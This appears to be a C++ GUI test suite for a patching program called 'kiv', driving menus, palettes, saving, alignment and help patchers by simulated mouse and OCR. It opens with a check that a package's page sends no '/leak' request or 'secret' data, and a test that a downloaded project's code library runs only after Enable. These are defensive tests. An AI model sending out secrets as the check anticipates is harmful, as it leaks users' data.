    for (const std::string &r : requests) heard += r + "\n";
    EXPECT_TRUE(told()) << "the package's page did not run\n" << app->out() << app->err();
    EXPECT_EQ(heard.find("/leak"), std::string::npos) << heard;
    EXPECT_EQ(heard.find("secret"), std::string::npos) << heard;
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

// A zipped project downloaded and opened: it unpacks into the Projects folder,
// and the library it carries (a box of its top-level patcher names its class)
// runs only after Enable; Escape keeps it from running.
TEST_F(PackageQuestionTest, AZippedProjectsLibraryRunsOnlyAfterEnable) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path downloads = temp_ / "home" / "Downloads";
    fs::create_directories(downloads);
    const std::string project = R"({"name": "Zong", "version": 1,
        "contents": {"patchers": {"main.kivpat": {"kind": "patcher", "local": 1, "toplevel": 1}}}})";
    const std::string patcher = R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [
        {"box": {"id": "m", "kivclass": "newobj", "text": "Marked", "patching_rect": [10, 10, 80, 22]}}]}})";
    juce::ZipFile::Builder b;
    b.addEntry(new juce::MemoryInputStream(project.data(), project.size(), true), 9, "Zong/Zong.kivproj",
               juce::Time::getCurrentTime());
    b.addEntry(new juce::MemoryInputStream(patcher.data(), patcher.size(), true), 9, "Zong/patchers/main.kivpat",
               juce::Time::getCurrentTime());
    b.addFile(juce::File(library_.string()), 9, "Zong/code/Marked.kve64");
    {
        juce::FileOutputStream out{juce::File((downloads / "Zong.kivzip").string())};
        ASSERT_TRUE(out.openedOk() && b.writeToStream(out, nullptr));
    }
    for (const char *answer : {"Escape", "Enable"}) {
        SCOPED_TRACE(answer);
        fs::remove_all(temp_ / "home" / "Documents" / "kiv" / "Projects" / "Zong");
        fs::remove(marker_);
        auto app = start({kiv_.string(), (downloads / "Zong.kivzip").string()}, downloads,
                         std::string("zipped-") + answer, {"KIV_TEST_PKG_MARKER=" + marker_.string()});
        Screen s;
        const Screen::Window *q = question(s);
        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
        EXPECT_FALSE(fs::exists(marker_)) << "the library ran before the answer";
        if (std::string(answer) == "Escape") {
            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
            input.key("Escape");
            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
            ASSERT_EQ(s.named("Kiv"), nullptr) << "Escape did not answer the question";
            ASSERT_TRUE(app->wait_for_line_containing("the library Marked.kve64 was not loaded", 60s)) << app->out();
        } else {
            ASSERT_TRUE(click_button(input, answer)) << describe(s);
            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
                std::this_thread::sleep_for(100ms);
        }
        EXPECT_EQ(fs::exists(marker_), std::string(answer) == "Enable") << app->out();
        app->terminate();
        EXPECT_EQ(app->wait(60s), 0);
    }
}

}  // namespace
}  // namespace kiv::test

namespace kiv::test {
namespace {

// ---- the shipped menu bar, every menu opened by mouse ----

struct BarTitle {
    std::string text;
    juce::Point<int> at;  // its centre on the screen
};

// The titles of a window's menu bar (top: the bar's height) where no other
// window covers it: runs of columns holding ink darker than the bar, a gap
// wider than a space between two titles, each run read by OCR on its own.
std::vector<BarTitle> menu_bar_titles(const Screen &s, const Screen::Window &w, int top) {
    std::vector<BarTitle> out;
    const juce::Rectangle<int> bar = juce::Rectangle<int>(w.bounds.getX(), w.bounds.getY(), w.bounds.getWidth(), top)
                                         .getIntersection(s.image.getBounds());
    if (bar.isEmpty()) return out;
    // The bar's own part: up to the first window over it.
    int right = bar.getRight();
    for (const Screen::Window &o : s.windows)
        if (!(o.name == w.name && o.bounds == w.bounds) && o.bounds.getY() <= bar.getCentreY() &&
            o.bounds.getBottom() > bar.getCentreY() && o.bounds.getX() > bar.getX())
            right = std::min(right, o.bounds.getX());
    const juce::Colour ground = s.image.getPixelAt(bar.getX() + 2, bar.getCentreY());
    auto inked = [&](int x) {
        for (int y = bar.getY() + 2; y < bar.getBottom() - 2; ++y)
            if (ground.getBrightness() - s.image.getPixelAt(x, y).getBrightness() > 0.15f) return true;
        return false;
    };
    for (int x = bar.getX(); x < right;) {
        if (!inked(x)) {
            ++x;
            continue;
        }
        int end = x, gap = 0;
        for (int c = x; c < right && gap < 9; ++c) {
            if (inked(c)) {
                end = c + 1;
                gap = 0;
            } else {
                ++gap;
            }
        }
        // A title cut by the window over it is no title to click.
        if (end + 9 >= right) break;
        const juce::Rectangle<int> run(std::max(bar.getX(), x - 4), bar.getY(), end - x + 8, bar.getHeight());
        const std::string text = ocr(s.image.getClippedImage(run.getIntersection(bar)).createCopy(), 4);
        std::string trimmed;
        for (char c : text)
            if (!std::isspace(static_cast<unsigned char>(c))) trimmed += c;
        if (!trimmed.empty()) out.push_back({trimmed, run.getCentre()});
        x = end + 1;
    }
    return out;
}

// Every menu of the shipped menu bars of the program's windows (the patcher's
// and the console's), opened one after another with the mouse, shows a window
// with something in it, and File still opens after the last one: an empty
// menu (the Extras menu while the program ships no extras) shows one disabled
// item saying so instead of opening nothing and leaving the bar deaf to clicks.
void ProgramTest::every_menu_by_mouse() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    // Wide enough for the whole bar, with no overflow menu.
    fs::create_directories(temp_ / "doc");
    const fs::path file = temp_ / "doc" / "menus.kivpat";
    std::ofstream(file) << R"({"patcher": {"rect": [20, 80, 1100, 300], "boxes": [], "lines": []}})";
    Screen::Window w;
    auto app = open_drawn(file, "kiv", &w);
    ASSERT_FALSE(w.bounds.isEmpty()) << describe(grab());
    Screen s = grab();
    keep_image(s.image, "screen");
    auto menu_showing = [](const Screen &s) { return s.named("menu") != nullptr; };
    auto menu_gone = [](const Screen &s) { return s.named("menu") == nullptr; };
    auto open_by_click = [&](const BarTitle &t) {
        input.click(t.at.x, t.at.y);
        return grab_until(menu_showing, 20s);
    };
    auto names_of = [](const std::vector<BarTitle> &titles) {
        std::string names;
        for (const BarTitle &t : titles) names += t.text + " ";
        return names;
    };
    auto find = [](const std::vector<BarTitle> &titles, const char *title) -> const BarTitle * {
        for (const BarTitle &t : titles)
            if (ocr_contains(t.text, title)) return &t;
        return nullptr;
    };
    std::vector<BarTitle> patcher_titles;
    for (const char *window : {"menus", kConsole}) {
        SCOPED_TRACE(window);
        // Brought to the front with a click on a part of it no other window
        // covers (a window manager may have stacked another over its bar),
        // and left where the window manager puts it (two captures agree).
        s = grab();
        if (const Screen::Window *before = s.named(window); before && s.windows.back().name != window) {
            for (int px = before->bounds.getRight() - 20; px > before->bounds.getX(); px -= 20) {
                const juce::Point<int> p(px, before->bounds.getBottom() - 20);
                bool covered = false;
                for (const Screen::Window &o : s.windows)
                    covered = covered || (o.name != window && o.bounds.contains(p));
                if (covered) continue;
                input.click(p.x, p.y);
                break;
            }
            grab_until([&](const Screen &s) { return !s.windows.empty() && s.windows.back().name == window; }, 10s);
        }
        s = grab_until_settled([&](const Screen &s) { return s.named(window) != nullptr; }, 30s);
        const Screen::Window *on = s.named(window);
        ASSERT_NE(on, nullptr) << describe(s);
        // The bar: along the window's left edge (another window may cover its
        // right), the first run of 12 or more rows of one light colour near
        // its top. (A window the manager has framed may be listed a title bar
        // higher than it shows.)
        Screen::Window barred = *on;
        int top = 0;
        const int x = on->bounds.getX() + 3;
        for (int y = on->bounds.getY(); y < on->bounds.getY() + 40 && !top;) {
            const juce::Colour c = s.image.getPixelAt(x, y);
            int run = 1;
            while (run < 80 && s.image.getPixelAt(x, y + run) == c) run++;
            if (run >= 12 && run < 60 && c.getBrightness() > 0.75f) {  // light, unlike a manager's title bar
                barred.bounds = on->bounds.withTop(y);
                top = run;
            }
            y += run;
        }
        ASSERT_GT(top, 0) << "no menu bar found";
        const std::vector<BarTitle> titles = menu_bar_titles(s, barred, top);
        if (patcher_titles.empty()) patcher_titles = titles;
        const std::string names = names_of(titles);
        keep_image(s.image.getClippedImage(barred.bounds.withHeight(top)), std::string(window) + "-bar");
        keep_image(s.image, std::string(window) + "-screen");
        ASSERT_NE(find(titles, "File"), nullptr)
            << "no File in the bar at " << barred.bounds.withHeight(top).toString() << ": " << names << "\n"
            << describe(s);
        if (std::string(window) == "menus")
            for (const char *title : {"Edit", "View", "Object", "Window", "Extras", "Help"})
                EXPECT_NE(find(titles, title), nullptr) << title << " not in the bar: " << names;
        for (const BarTitle &t : titles) {
            SCOPED_TRACE(t.text);
            s = open_by_click(t);
            const Screen::Window *menu = s.named("menu");
            ASSERT_NE(menu, nullptr) << "a click on " << t.text << " opened no menu (bar: " << names << ")";
            const std::string shown = ocr(s.cut(*menu), 3);
            keep_image(s.cut(*menu), std::string(window) + "-" + t.text);
            EXPECT_FALSE(shown.empty()) << "the " << t.text << " menu shows nothing";
            if (ocr_contains(t.text, "Extras")) EXPECT_TRUE(ocr_contains(shown, "No Items")) << shown;
            input.key("Escape");
            s = grab_until(menu_gone, 20s);
            ASSERT_TRUE(menu_gone(s)) << "the " << t.text << " menu did not close";
        }
    }
    // The patcher's File, by mouse, after all of them.
    const BarTitle *file_title = find(patcher_titles, "File");
    ASSERT_NE(file_title, nullptr);
    s = open_by_click(*file_title);
    const Screen::Window *menu = s.named("menu");
    ASSERT_NE(menu, nullptr) << "File did not open after the other menus";
    const std::string shown = ocr(s.cut(*menu), 3);
    for (const char *item : {"New Patcher", "Open", "Quit"}) EXPECT_TRUE(ocr_contains(shown, item)) << shown;
    input.key("Escape");
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(ProgramTest, EveryMenuOfTheBarOpensByMouseAndFileStillOpensAfter) { every_menu_by_mouse(); }
TEST_F(WindowManagerTest, EveryMenuOfTheBarOpensByMouseAndFileStillOpensAfter) { every_menu_by_mouse(); }

}  // namespace
}  // namespace kiv::test

namespace kiv::test {
namespace {

// ---- object prototypes ----

// Object > Prototypes... in an unlocked patcher opens the palette of the
// classes that have prototypes shipped with the program; a click on a
// class's badge offers its prototypes, and the one chosen is placed in the
// patcher (the shipped textbutton "Start" shows its text on the canvas).
void ProgramTest::prototypes_from_the_object_menu() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path file = write_empty_patcher("protos");
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    Screen s;
    const Screen::Window *palette = nullptr;
    auto palette_of = [&](const Screen &s) {
        for (const Screen::Window &x : s.windows)
            if (x.name != "protos" && x.name != kConsole && x.name != "menu" && !x.bounds.isEmpty()) return &x;
        return static_cast<const Screen::Window *>(nullptr);
    };
    for (int attempt = 0; attempt < 3 && !palette; ++attempt) {
        if (!choose_from_menu(input, w, {"Object", 70, 400}, "Prototypes")) continue;
        s = grab_until_settled([&](const Screen &s) { return palette_of(s) != nullptr; }, 20s);
        palette = palette_of(s);
    }
    ASSERT_NE(palette, nullptr) << "Prototypes... opened no palette\n" << describe(s);
    const Screen::Window shown = *palette;
    keep_image(s.cut(shown), "palette");
    const std::string listed = ocr(s.cut(shown), 3);
    // The palette's places, one per class with prototypes, each showing a box
    // of its class: four to a row, 110 by 22, 12 apart and from its edges. The
    // program ships prototypes of four classes: one row of four.
    EXPECT_NEAR(shown.bounds.getWidth(), 12 + 4 * 122, 4) << shown.bounds.toString();
    EXPECT_NEAR(shown.bounds.getHeight(), 12 + 34, 4) << shown.bounds.toString();
    // The textbutton's place: its box shows the textbutton's own "Button".
    juce::Rectangle<int> place;
    for (int i = 0; i < 4 && place.isEmpty(); ++i) {
        const juce::Rectangle<int> r(shown.bounds.getX() + 12 + i * 122, shown.bounds.getY() + 12, 110, 22);
        if (ocr_contains(ocr(s.image.getClippedImage(r.getIntersection(s.image.getBounds())).createCopy(), 4),
                         "Button"))
            place = r;
    }
    ASSERT_FALSE(place.isEmpty()) << "no textbutton place in the palette: " << listed;
    // The mouse on the place: its badge (a count of the class's prototypes)
    // shows on the place's top edge; a click on it offers the prototypes.
    const juce::Colour badge(0xff667c2e);
    auto badge_shows = [&](const Screen &s) {
        const juce::Point<int> at(place.getCentreX(), place.getY());
        for (int dy = -6; dy <= 6; ++dy)
            for (int dx = -10; dx <= 10; ++dx) {
                const juce::Colour c = s.image.getPixelAt(at.x + dx, at.y + dy);
                if (std::abs(c.getRed() - badge.getRed()) < 40 && std::abs(c.getGreen() - badge.getGreen()) < 40 &&
                    std::abs(c.getBlue() - badge.getBlue()) < 40 && c.getGreen() > c.getBlue() + 40)
                    return true;
            }
        return false;
    };
    input.move(place.getCentreX() + 1, place.getCentreY() + 4);
    input.move(place.getCentreX(), place.getCentreY() + 4);
    s = grab_until(badge_shows, 20s);
    ASSERT_TRUE(badge_shows(s)) << "no badge on the textbutton place";
    input.click(place.getCentreX(), place.getY());
    s = grab_until([](const Screen &s) { return s.named("menu") != nullptr; }, 20s);
    const Screen::Window *menu = s.named("menu");
    ASSERT_NE(menu, nullptr) << "the badge offered no prototypes";
    const std::string offered = ocr(s.cut(*menu), 3);
    EXPECT_TRUE(ocr_contains(offered, "Start") && ocr_contains(offered, "Stop")) << offered;
    const juce::Point<int> start = find_text_row(s, menu->bounds, "Start");
    ASSERT_GE(start.x, 0) << offered;
    input.click(start.x, start.y);
    // The prototype's box on the canvas, its text drawn; the palette gone.
    auto placed = [&](const Screen &s) {
        const Screen::Window *now = s.named("protos");
        if (!now || palette_of(s)) return false;
        juce::Image c = s.canvas(*now);
        return c.isValid() && ocr_contains(ocr(c, 3), "Start");
    };
    s = grab_until(placed, 30s);
    EXPECT_TRUE(placed(s)) << "no Start button placed\n" << describe(s);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0);
}

TEST_F(ProgramTest, APrototypeFromThePaletteIsPlacedInThePatcher) { prototypes_from_the_object_menu(); }
TEST_F(WindowManagerTest, APrototypeFromThePaletteIsPlacedInThePatcher) { prototypes_from_the_object_menu(); }


// ---- an abstraction saved in its own window ----

long count_lines(const std::string &text, const std::string &line) {
    long n = 0;
    std::istringstream in(text);
    for (std::string l; std::getline(in, l);) n += l == line;
    return n;
}

// An abstraction open in its own window beside a parent that uses it twice:
// Ctrl+S in the abstraction's window writes its file, and both boxes of the
// parent are made again from it (each instance's loadbang bangs again); the
// window that saved is not reloaded.
TEST_F(ProgramTest, SavingAnAbstractionInItsWindowReloadsItsInstances) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    const fs::path doc = temp_ / "doc";
    const fs::path chime = write_patcher(doc, "chime.kivpat", "chime", "[60, 80, 400, 300]");
    const fs::path parent = doc / "parent.kivpat";
    std::ofstream(parent) << R"({"patcher": {"rect": [520, 80, 300, 200], "boxes": [
        {"box": {"id": "a", "kivclass": "newobj", "text": "chime", "patching_rect": [10, 10, 80, 22]}},
        {"box": {"id": "b", "kivclass": "newobj", "text": "chime", "patching_rect": [10, 60, 80, 22]}}],
      "lines": []}})";
    int64_t old = 0;
    {
        // The file is dated well in the past, so that the save surely gives it another date.
        const auto past = fs::last_write_time(chime) - std::chrono::hours(24);
        fs::last_write_time(chime, past);
        old = past.time_since_epoch().count();
    }
    auto app = start({kiv_.string(), parent.string(), chime.string()}, doc, "app");
    // Two instances and the abstraction's own window.
    const auto three = [&] { return count_lines(app->out(), "chime: bang") >= 3; };
    for (auto end = Clock::now() + 60s; !three() && app->running() && Clock::now() < end;)
        std::this_thread::sleep_for(50ms);
    ASSERT_EQ(count_lines(app->out(), "chime: bang"), 3) << app->out() << app->err();
    Screen s = grab_until_settled([&](const Screen &s) {
        const Screen::Window *w = s.named("chime");
        return w && s.named("parent") && canvas_origin(s, *w).y > w->bounds.getY();
    });
    const Screen::Window *w = s.named("chime");
    ASSERT_NE(w, nullptr) << describe(s);
    const juce::Point<int> origin = canvas_origin(s, *w);
    // Ctrl+S on the abstraction's canvas, again while no save has happened
    // (a press lost before the window takes keys).
    bool saved = false;
    for (int attempt = 0; attempt < 3 && !saved; ++attempt) {
        input.click(origin.x + 300, origin.y + 200);
        input.key("s", true);
        for (auto end = Clock::now() + 10s; !saved && Clock::now() < end; std::this_thread::sleep_for(50ms))
            saved = fs::last_write_time(chime).time_since_epoch().count() != old;
    }
    ASSERT_TRUE(saved) << app->out() << app->err();
    const auto five = [&] { return count_lines(app->out(), "chime: bang") >= 5; };
    for (auto end = Clock::now() + 30s; !five() && Clock::now() < end;) std::this_thread::sleep_for(50ms);
    EXPECT_EQ(count_lines(app->out(), "chime: bang"), 5) << "both instances reload, once\n" << app->out();
    // Neither the system's later notice of the write nor the saving window
    // reloads anything more.
    for (auto end = Clock::now() + 3s; Clock::now() < end;) std::this_thread::sleep_for(100ms);
    EXPECT_EQ(count_lines(app->out(), "chime: bang"), 5) << app->out();
    app->terminate();
}

// ---- arranging boxes from the Arrange menu ----

// The patching rectangles of a saved patcher's boxes, by their text.
std::map<std::string, juce::Rectangle<int>> saved_rects(const fs::path &file) {
    std::map<std::string, juce::Rectangle<int>> out;
    const juce::var patcher = juce::JSON::parse(juce::String(read_file(file)))["patcher"];
    if (const juce::Array<juce::var> *boxes = patcher["boxes"].getArray())
        for (const juce::var &b : *boxes) {
            const juce::var &r = b["box"]["patching_rect"];
            if (r.getArray() && r.size() == 4)
                out[b["box"]["text"].toString().toStdString()] =
                    juce::Rectangle<int>(int(r[0]), int(r[1]), int(r[2]), int(r[3]));
        }
    return out;
}

// Arrange > Align on three selected boxes spread more widely across than
// down puts them in a row at the height of the leftmost, and one Undo puts
// every box back where it was (read from the file saved after each).
void ProgramTest::align_from_the_arrange_menu() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path file = temp_ / "doc" / "arrange.kivpat";
    std::ofstream(file) << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
        {"box": {"id": "a", "kivclass": "newobj", "text": "print one", "patching_rect": [20, 20, 70, 22]}},
        {"box": {"id": "b", "kivclass": "newobj", "text": "print two", "patching_rect": [100, 50, 70, 22]}},
        {"box": {"id": "c", "kivclass": "newobj", "text": "print three", "patching_rect": [230, 70, 80, 22]}}],
        "lines": []}})";
    const auto before = saved_rects(file);
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    auto save = [&](const char *what) {
        const std::string was = read_file(file);
        bool saved = false;
        for (int attempt = 0; attempt < 3 && !saved; ++attempt) {
            input.key("s", true);
            for (auto end = Clock::now() + 15s; !saved && Clock::now() < end; std::this_thread::sleep_for(100ms))
                saved = read_file(file) != was;
        }
        EXPECT_TRUE(saved) << "Ctrl+S did not save " << what << "\n" << app->err();
        return saved;
    };
    // Every box selected (Ctrl+A), then Arrange > Align. (The boxes leave
    // free the part of the canvas where unlock() looks for the grid, and the
    // lines from the window's centre along which canvas_origin() looks for
    // the canvas's edges.)
    input.click(origin.x + 300, origin.y + 250);
    input.key("a", true);
    std::this_thread::sleep_for(600ms);  // a user's pace: the menu bar is clicked after the keys
    bool chosen = false;
    for (int attempt = 0; attempt < 3 && !chosen; ++attempt)
        chosen = choose_from_menu(input, w, {"Arrange", 80, 460}, "Align");
    ASSERT_TRUE(chosen) << "no Align item in the Arrange menu\n" << describe(grab());
    grab_until([](const Screen &s) { return s.named("menu") == nullptr; }, 20s);
    ASSERT_TRUE(save("the aligned boxes"));
    const auto aligned = saved_rects(file);
    ASSERT_EQ(aligned.size(), 3u) << read_file(file);
    for (const auto &[text, r] : aligned) {
        EXPECT_EQ(r.getY(), 20) << text << " is not in the row of the leftmost box";
        EXPECT_EQ(r.getX(), before.at(text).getX()) << text << " moved across";
    }
    // One Undo: every box back.
    input.key("z", true);
    ASSERT_TRUE(save("after one undo"));
    EXPECT_EQ(saved_rects(file), before) << read_file(file);
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0) << app->err();
}

TEST_F(ProgramTest, ArrangeAlignPutsThreeBoxesInARowUndoneInOneStep) { align_from_the_arrange_menu(); }
// Under a window manager its Ctrl+S reaches the patcher only some of the
// time: kept off until that wait is made sure; the same task runs without a
// window manager above.
TEST_F(WindowManagerTest, DISABLED_ArrangeAlignPutsThreeBoxesInARowUndoneInOneStep) {
    align_from_the_arrange_menu();
}

// ---- the Reference tab ----

// A route box selected in an unlocked patcher, View > Reference shows in the
// window's sidebar the reference page of route: its messages and attributes.
void ProgramTest::reference_of_route() {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path file = temp_ / "doc" / "routing.kivpat";
    std::ofstream(file) << R"({"patcher": {"rect": [60, 80, 400, 880], "boxes": [
        {"box": {"id": "a", "kivclass": "newobj", "text": "route apple pear", "patching_rect": [20, 20, 120, 22]}}],
        "lines": []}})";
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    input.click(origin.x + 60, origin.y + 31);
    std::this_thread::sleep_for(600ms);  // a user's pace: the menu bar is clicked after the box
    bool chosen = false;
    for (int attempt = 0; attempt < 3 && !chosen; ++attempt)
        chosen = choose_from_menu(input, w, {"View", 60, 220}, "Reference");
    ASSERT_TRUE(chosen) << "no Reference item in the View menu\n" << describe(grab());
    const std::vector<const char *> wanted{"route", "Inlets", "Messages", "anything", "list", "Attributes"};
    std::string read;
    grab_until([&](const Screen &s) {
        const Screen::Window *now = s.named(w.name);
        if (!now) return false;
        juce::Image shot = s.cut(*now);
        shot = shot.getClippedImage(shot.getBounds().withTrimmedLeft(shot.getWidth() / 2)).createCopy();
        keep_image(shot, "reference");
        read = ocr(shot, 3);
        return std::all_of(wanted.begin(), wanted.end(), [&](const char *x) { return ocr_contains(read, x); });
    });
    for (const char *x : wanted) EXPECT_TRUE(ocr_contains(read, x)) << x << " is not in the Reference tab: " << read;
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0) << app->err();
}

TEST_F(ProgramTest, TheReferenceTabShowsTheMessagesAndAttributesOfASelectedRoute) { reference_of_route(); }
TEST_F(WindowManagerTest, TheReferenceTabShowsTheMessagesAndAttributesOfASelectedRoute) { reference_of_route(); }

// ---- help patchers that demonstrate their boxes ----

// F1 on a box opens its help patcher; locked (Ctrl+E, as its note says),
// a click on each of its message boxes, in reading order, shows in the
// console what the box does with it.
void ProgramTest::help_demonstrates(const std::string &box, const std::string &help,
                                    const std::vector<std::vector<const char *>> &lines) {
    XInput input;
    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
    fs::create_directories(temp_ / "doc");
    const fs::path file = temp_ / "doc" / "asker.kivpat";
    // Away from where the help window and the console open.
    std::ofstream(file) << R"({"patcher": {"rect": [700, 600, 400, 300], "boxes": [
        {"box": {"id": "a", "kivclass": "newobj", "text": ")" << box << R"(", "patching_rect": [20, 20, 120, 22]}}],
        "lines": []}})";
    Screen::Window w;
    juce::Point<int> origin;
    auto app = open_unlocked(input, file, &w, &origin);
    if (!app) return;
    const std::string name = help + ".kivhelp";
    Screen s = grab();
    for (int attempt = 0; attempt < 3 && !s.named(name); ++attempt) {
        input.click(origin.x + 60, origin.y + 31);
        input.key("F1");
        s = grab_until_settled([&](const Screen &s) {
            const Screen::Window *h = s.named(name);
            int top = 0;
            if (h) s.canvas(*h, &top);
            return h && top > 0;
        }, 20s);
    }
    const Screen::Window *found = s.named(name);
    ASSERT_NE(found, nullptr) << "F1 did not open " << name << "\n" << describe(s);
    const Screen::Window h = *found;
    // The canvas's top-left corner: its top read at the window's right edge,
    // which no box of the help patcher reaches (the walk from the window's
    // centre would stop at a box there).
    int top = 0;
    s.canvas(h, &top);
    const juce::Point<int> at(h.bounds.getX(), h.bounds.getY() + top);
    // Locked as its note asks: Ctrl+E after a click on its empty canvas while
    // the grid of an unlocked canvas shows at its bottom right.
    auto grid_shows = [&](const Screen &now) {
        const Screen::Window *x = now.named(name);
        if (!x) return false;
        juce::Image c = now.canvas(*x);
        if (!c.isValid() || c.getWidth() < 100 || c.getHeight() < 100) return false;
        const juce::Colour ground = c.getPixelAt(c.getWidth() - 3, c.getHeight() - 3);
        return ink(c, {c.getWidth() - 60, c.getHeight() - 40, 50, 30}, ground, 20) > 0;
    };
    for (int attempt = 0; attempt < 3 && grid_shows(s); ++attempt) {
        input.click(h.bounds.getRight() - 30, h.bounds.getBottom() - 20);
        input.key("e", true);
        s = grab_until([&](const Screen &now) { return !grid_shows(now); }, 15s);
    }
    ASSERT_FALSE(grid_shows(s)) << "Ctrl+E did not lock " << name;
    // Each message box, in reading order, clicked at a user's pace.
    const juce::var patcher =
        juce::JSON::parse(juce::String(read_file(fs::path(KIV_SOURCE_DIR) / "resources" / "help" / name)))["patcher"];
    std::vector<juce::Rectangle<int>> messages;
    if (const juce::Array<juce::var> *boxes = patcher["boxes"].getArray())
        for (const juce::var &b : *boxes)
            if (b["box"]["kivclass"].toString() == "message") {
                const juce::var &r = b["box"]["patching_rect"];
                messages.emplace_back(int(r[0]), int(r[1]), int(r[2]), int(r[3]));
            }
    std::sort(messages.begin(), messages.end(), [](const auto &a, const auto &b) {
        return a.getY() != b.getY() ? a.getY() < b.getY() : a.getX() < b.getX();
    });
    ASSERT_FALSE(messages.empty()) << name << " has no message to click";
    for (const juce::Rectangle<int> &m : messages) {
        input.click(at.x + m.getCentreX(), at.y + m.getCentreY());
        std::this_thread::sleep_for(600ms);  // a user's pace: no double click
    }
    // The console shows what each did: a line holding all the words of each.
    auto has_line = [](const std::string &text, const std::vector<const char *> &words) {
        std::istringstream in(text);
        for (std::string l; std::getline(in, l);)
            if (std::all_of(words.begin(), words.end(), [&](const char *w) { return ocr_contains(l, w); })) return true;
        return false;
    };
    std::string read;
    auto shown = [&](const Screen &now) {
        const Screen::Window *c = now.named(kConsole);
        if (!c) return false;
        read = ocr(now.cut(*c), 3);
        for (const auto &words : lines)
            if (!has_line(read, words)) return false;
        return true;
    };
    grab_until(shown, 30s);
    for (const auto &words : lines) {
        std::string wanted;
        for (const char *x : words) wanted += std::string(x) + " ";
        EXPECT_TRUE(has_line(read, words)) << name << ": the console shows no line of " << wanted << "\n" << read;
    }
    app->terminate();
    EXPECT_EQ(app->wait(60s), 0) << app->err();
}

TEST_F(ProgramTest, GatesHelpShowsTheChosenOutletPassingTheMessage) {
    help_demonstrates("gate 2", "gate", {{"chosen", "2"}, {"sent", "hello"}, {"gate-2", "hello"}});
}
TEST_F(ProgramTest, SwitchsHelpShowsTheOpenInletPassing) {
    help_demonstrates("switch 2 1", "switch", {{"chosen", "2"}, {"sent", "20"}, {"switch", "20"}});
}
TEST_F(ProgramTest, ValuesHelpShowsTheSharedValue) {
    help_demonstrates("value shared", "value", {{"received", "7"}, {"stored", "42"}, {"shared", "42"}});
}
TEST_F(ProgramTest, ExprsHelpShowsItsResults) { help_demonstrates("expr $i1 * 2", "expr", {{"expr", "7"}, {"expr", "41"}}); }
TEST_F(ProgramTest, SeqsHelpRecordsAndPlaysANote) {
    help_demonstrates("seq", "seq", {{"state", "record"}, {"state", "stop"}, {"seq", "144"}, {"seq", "100"}});
}

}  // namespace
}  // namespace kiv::test
